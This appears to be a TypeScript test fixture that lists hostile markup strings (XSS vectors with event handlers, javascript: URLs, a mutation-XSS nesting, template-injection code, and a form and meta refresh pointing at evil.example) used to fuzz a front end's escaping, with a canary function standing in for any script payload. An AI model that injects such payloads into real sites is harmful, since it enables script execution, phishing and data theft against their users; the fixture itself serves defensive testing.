// Back-end text that tries to become markup or script: the unit fuzz tests and the browser tests put it
// in every field of every reply. Every element in it carries MARK, so that one that reaches the page is
// found, and every script in it calls the canary, so that one that runs is seen.

export const MARK = 'data-hostile';
/** A function the tests put on `window`; nothing may call it. */
export const CANARY = 'hostileRan';

export const hostileMarkup: readonly string[] = [
  `<img src="x" onerror="${CANARY}()" ${MARK}>`,
  `<script ${MARK}>${CANARY}()</script>`,
  `<b ${MARK}>bold</b> & <i ${MARK}>more</i>`,
  `"><svg ${MARK} onload="${CANARY}()"></svg>`,
  `'><iframe ${MARK} src="javascript:${CANARY}()"></iframe>`,
  `</textarea></option></select></table><b ${MARK}>out</b>`,
  `<a ${MARK} href="javascript:${CANARY}()">tap</a>`,
  `<style ${MARK}>*{display:none}</style>`,
  `<input ${MARK} autofocus onfocus="${CANARY}()">`,
  `<details ${MARK} open ontoggle="${CANARY}()">x</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${CANARY}()" ${MARK}>`,
  `<form ${MARK} action="https://evil.example/"><button ${MARK}>Send</button></form>`,
  `<meta ${MARK} http-equiv="refresh" content="0;url=https://evil.example/">`,
  `javascript:${CANARY}()`,
  `${'{{'}constructor.constructor('${CANARY}()')()${'}}'}`,
];

/** One field's hostile text: its name, so that the test can find it shown as text, inside markup and script. */
export function hostileField(field: string): string {
  return `${field}: <b ${MARK}>${field}</b><img src="x" onerror="${CANARY}()" ${MARK}><script ${MARK}>${CANARY}()</script>"'></textarea>`;
}
